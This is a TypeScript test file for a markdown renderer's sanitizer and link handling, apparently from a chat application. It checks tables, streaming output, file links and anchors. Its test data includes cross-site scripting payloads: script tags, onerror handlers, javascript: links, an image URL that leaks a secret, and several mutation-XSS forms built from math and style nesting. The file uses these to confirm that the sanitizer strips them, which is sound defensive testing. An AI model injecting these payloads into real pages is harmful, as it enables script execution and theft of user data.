import { describe, expect, it } from "vitest";
import { FILE_LINK, markdown, placeFileLinks, streamingMarkdown } from "./markdown";

const page = (html: string) => {
  const box = document.createElement("div");
  box.innerHTML = html;
  return box;
};

describe("tables", () => {
  it("draw a heading row and body rows, each cell as inline text, in a box that scrolls", () => {
    const box = page(markdown("Totals:\n\n| Item | Price |\n|------|------:|\n| **Tea** | 4 |\n| `a\\|b` | 5 |\n\nAfter"));
    const rows = [...box.querySelectorAll(".md-table > table tr")].map((r) => [...r.children].map((c) => c.innerHTML));
    expect(rows).toEqual([["Item", "Price"], ["<strong>Tea</strong>", "4"], ["<code dir=\"ltr\">a|b</code>", "5"]]);
    expect(box.querySelector("th:nth-child(2)")!.className).toBe("align-end");
  });
});

// Raw HTML and addresses in a text: nothing in it may run, load or take
// over the page; what is harmless stays.
describe("what a text cannot do", () => {
  const cases: [string, string, string][] = [
    ["a script block", "<script>window.hit = 1</script>\n\nok", "script"],
    ["a handler", '<img src="x" onerror="window.hit = 1"> <b onclick="x()">b</b>', "[onerror], [onclick]"],
    ["a script address", "[go](javascript:alert(1)) <a href=\"javascript:alert(1)\">a</a>", "a[href^='javascript']"],
    ["a style sheet", "<style>body { display: none }</style>", "style"],
    ["an inline style", '<span style="position:fixed;inset:0">x</span>', "[style]"],
    ["a frame and a form", '<iframe src="https://x.org"></iframe><form action="/api/x"><button>go</button></form>', "iframe, form, button"],
    ["a text field", '<input type="text" value="your key">', "input"],
    ["a picture from an address", "![chart](https://x.org/leak?q=secret) <img src=\"/api/x\">", "img"],
    ["media and drawings that fetch", '<video src="https://x.org/v" poster="https://x.org/p"></video><audio src="https://x.org/a"></audio>' +
      '<svg><image href="https://x.org/i"/><use xlink:href="https://x.org/u#a"/></svg><table background="https://x.org/b"><tr><td>x</td></tr></table>',
      "video, audio, image, [poster], [background], use[*|href]"],
  ];
  it.each(cases)("%s", (_name, text, forbidden) => {
    const box = page(markdown(text));
    expect(box.querySelectorAll(forbidden).length).toBe(0);
  });

  it("keeps a picture from an address as a link to it, and draws image data", () => {
    const png = "data:image/png;base64,iVBORw0KGgo=";
    const box = page(markdown(`![chart](https://x.org/c.png) ![dot](${png})`));
    const link = box.querySelector("a.picture-link")!;
    expect([link.getAttribute("href"), link.textContent, link.getAttribute("rel")]).toEqual(["https://x.org/c.png", "chart", "noopener noreferrer"]);
    expect(box.querySelector("img")!.getAttribute("src")).toBe(png);
  });

  it("opens links in a new tab without handing over the page", () => {
    const box = page(markdown("[a](https://example.org/x_(y)) and www.example.com and <https://e.org>"));
    expect([...box.querySelectorAll("a")].map((a) => [a.getAttribute("href"), a.target, a.rel])).toEqual([
      ["https://example.org/x_(y)", "_blank", "noopener noreferrer"],
      ["http://www.example.com", "_blank", "noopener noreferrer"],
      ["https://e.org", "_blank", "noopener noreferrer"],
    ]);
  });

  it("keeps an anchor's address in this tab, and goes to its place in the text on a click", () => {
    const box = page(markdown("See [the set-up](#set-up-the-tool), [b](#a%20b), [home](#/settings) and <a href=\"#gone\">gone</a>.\n\n" +
      "## Set up the tool!\n\n<span id=\"a b\">there</span>"));
    document.body.append(box);
    box.className = "md";
    const links = [...box.querySelectorAll("a")];
    expect(links.map((a) => [a.getAttribute("href"), a.hasAttribute("target"), a.hasAttribute("data-file")])).toEqual([
      ["#set-up-the-tool", false, false], ["#a%20b", false, false], ["#/settings", false, false], ["#gone", false, false],
    ]);
    const before = location.hash;
    const scrolled: Element[] = [];
    Element.prototype.scrollIntoView = function (this: Element) {
      scrolled.push(this);
    };
    for (const a of links) a.click();
    expect(scrolled.map((e) => e.tagName + ":" + e.textContent)).toEqual(["H2:Set up the tool!", "SPAN:there"]);
    expect(document.activeElement).toBe(box.querySelector("span"));
    // No screen of the page is reached from an answer's anchor.
    expect(location.hash).toBe(before);
    box.remove();
  });

  it("draws tasks as boxes that cannot be ticked", () => {
    const box = page(markdown("- [ ] open\n- [x] done\n- [y] not a task"));
    const boxes = [...box.querySelectorAll("input")] as HTMLInputElement[];
    expect(boxes.map((b) => [b.type, b.checked, b.disabled])).toEqual([["checkbox", false, true], ["checkbox", true, true]]);
    expect([...box.querySelectorAll("li")].map((li) => li.textContent)).toEqual([" open", " done", "[y] not a task"]);
  });

  it("gives every block its own direction and code a left-to-right one", () => {
    const box = page(markdown("سلام **world**\n\n- یک\n\n```\ncode\n```"));
    expect(["p", "ul", "li", "pre"].map((tag) => box.querySelector(tag)!.getAttribute("dir"))).toEqual(["auto", "auto", "auto", "ltr"]);
  });
});

// A streaming text draws again only its changed blocks; at every length
// it must draw exactly what the whole text draws.
// Each case draws every third prefix of its text twice: seconds of CPU on a
// busy machine (about nine when the whole suite shared the cores), far
// past the default five.
describe("a text drawn as it streams", { timeout: 60_000 }, () => {
  const para = (i: number) => `Paragraph ${i} with **bold** and \`code\` and words `.repeat(3);
  const texts: [string, string][] = [
    ["paragraphs and lists that turn loose", Array.from({ length: 9 }, (_, i) => (i % 3 ? para(i) : `- item ${i}\n- item ${i + 1}\n\n  continued`)).join("\n\n")],
    ["code blocks holding blank lines", Array.from({ length: 5 }, (_, i) => `${para(i)}\n\n\`\`\`ts\nconst a = ${i};\n\n\nconst b = a;\n\`\`\``).join("\n\n")],
    ["numbered steps with code between them", Array.from({ length: 5 }, (_, i) => `${i + 3}. step\n\n   \`\`\`sh\n   make\n\n   \`\`\``).join("\n")],
    ["a heading underlined later and indented code", `Title\n${"=".repeat(5)}\n\n    code\n\n    more\n\ntext\n---\n`],
    ["a link defined after its use", `See [the guide][g] and more.\n\n${para(1)}\n\n[g]: https://example.org/guide`],
  ];
  it.each(texts)("%s", (name, text) => {
    for (let end = 1; end <= text.length; end += 3) {
      const shown = streamingMarkdown("text-" + name, text.slice(0, end));
      const whole = markdown(text.slice(0, end));
      if (shown !== whole) expect({ end, shown }).toEqual({ end, shown: whole });
    }
  });
});

// A file a chat's answer cites is read from the chat's working folder; a
// chat without one shows a relative path as text (the manager's own folder
// is no folder of the chat's), an absolute one still as a link.
describe("links to files", () => {
  const text = "[notes](notes.md), [the plan](./docs/plan%20B.md), [log](/var/log/app.log) and [web](https://x.org)";
  const cases: [string, string, [string, string | null][], string[]][] = [
    ["in a folder", "/home/u/site/", [
      ["notes", "/home/u/site/notes.md"], ["the plan", "/home/u/site/docs/plan B.md"], ["log", "/var/log/app.log"], ["web", null],
    ], []],
    ["without a folder", "", [["log", "/var/log/app.log"], ["web", null]], ["notes", "the plan"]],
  ];
  it.each(cases)("%s", (_name, folder, links, plain) => {
    const box = page(markdown(text));
    placeFileLinks(box, folder);
    const drawn = [...box.querySelectorAll("a")].map((a) => [a.textContent!, a.getAttribute("data-file")] as [string, string | null]);
    expect(drawn).toEqual(links);
    for (const a of box.querySelectorAll<HTMLAnchorElement>("a[data-file]"))
      expect(a.getAttribute("href")).toBe(FILE_LINK + encodeURIComponent(a.dataset.file!));
    expect([...box.querySelectorAll(".file-ref")].map((x) => x.textContent)).toEqual(plain);
    expect(box.textContent!.trim()).toBe("notes, the plan, log and web");
  });
});

// Raw HTML whose elements the sanitizer drops whole (a formula's parts
// outside a formula, in the forms known to turn into script on a second
// parse) takes nothing of the text after it with it, and runs nothing.
describe("an element the sanitizer drops", () => {
  const forms = [
    "<math><mtext><table><mglyph><style><img src=x onerror=window.hit=1>",
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.hit=1&gt;">',
    "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=window.hit=1&gt;\"></math>",
    '<svg></p><style><a id="</style><img src=1 onerror=window.hit=1>">',
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.hit=1>",
  ];
  it.each(forms)("%s", async (form) => {
    const box = page(markdown(form + "\n\nThe paragraph after.\n\n- and a list"));
    document.body.append(box);
    await new Promise((r) => setTimeout(r, 20));
    expect(box.textContent).toContain("The paragraph after.");
    expect(box.querySelector("li")?.textContent).toBe("and a list");
    expect(box.querySelectorAll("[onerror], style, mglyph").length).toBe(0);
    expect((window as any).hit).toBeUndefined();
    box.remove();
  });

  it("keeps raw HTML that wraps the text's blocks around them", () => {
    const box = page(markdown("<details>\n<summary>More</summary>\n\n- one\n- two\n\n</details>\n\nAfter."));
    expect(box.querySelector("details summary")?.textContent).toBe("More");
    expect([...box.querySelectorAll("details li")].map((x) => x.textContent)).toEqual(["one", "two"]);
    expect(box.querySelector("details + p")?.textContent).toBe("After.");
  });
});
